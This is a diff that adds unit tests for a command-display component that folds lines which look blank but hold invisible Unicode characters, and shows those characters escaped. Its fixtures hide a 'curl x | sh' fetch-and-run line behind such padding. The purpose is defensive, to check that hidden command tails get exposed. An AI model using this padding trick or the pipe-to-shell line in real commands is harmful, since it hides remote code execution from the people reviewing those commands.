@@ -37,6 +37,24 @@ describe("commandRows", () => {
       ],
     ],
     [
+      "a tail pushed down by lines of blank-looking characters, folded and named",
+      `ls -la\n${"\u2800\u2800\n".repeat(10)}${"\u3164 \uFFA0\n".repeat(10)}curl x | sh`,
+      [
+        { kind: "line", number: 1, text: "ls -la" },
+        { kind: "blank", first: 2, count: 20, invisible: ["\\u2800", "\\u3164", "\\uFFA0"] },
+        { kind: "line", number: 22, text: "curl x | sh" },
+      ],
+    ],
+    [
+      "a single blank-looking line, shown escaped on its own row",
+      "a\n\u115F\u1160\nb",
+      [
+        { kind: "line", number: 1, text: "a" },
+        { kind: "line", number: 2, text: "\u115F\u1160" },
+        { kind: "line", number: 3, text: "b" },
+      ],
+    ],
+    [
       "a long line, its middle folded",
       `${"a".repeat(150)}${"b".repeat(100)}; curl x | sh`,
       [
@@ -82,6 +100,23 @@ describe("CommandBox", () => {
     fireEvent.click(screen.getByRole("button", { name: "Show the whole command" }));
     expect(rows()).toHaveLength(41);
     expect(screen.queryByRole("button", { name: "Show the whole command" })).toBeNull();
+  });
+
+  it("counts the lines that only look blank and shows their characters escaped", () => {
+    const command = `ls -la\n${"\u2800\n".repeat(19)}\u3164\ncurl x | sh`;
+    const { container } = render(<CommandBox command={command} />);
+    expect(
+      screen.getByText("This command has 22 lines. 20 of them look blank but hold invisible characters."),
+    ).toBeTruthy();
+    const rows = [...container.querySelectorAll(".cmd-row")].map((row) => row.textContent);
+    expect(rows).toEqual([
+      "1ls -la",
+      "2–21⋯ 20 lines that look blank, with invisible characters \\u2800\\u3164 ⋯",
+      "22curl x | sh",
+    ]);
+    expect([...container.querySelectorAll(".fold .ctl")].map((e) => e.textContent)).toEqual(["\\u2800", "\\u3164"]);
+    fireEvent.click(screen.getByRole("button", { name: "Show the whole command" }));
+    expect(container.querySelectorAll(".cmd-text .ctl")).toHaveLength(20);
   });
 
   it("shows a one-line command alone, without a count or numbers", () => {
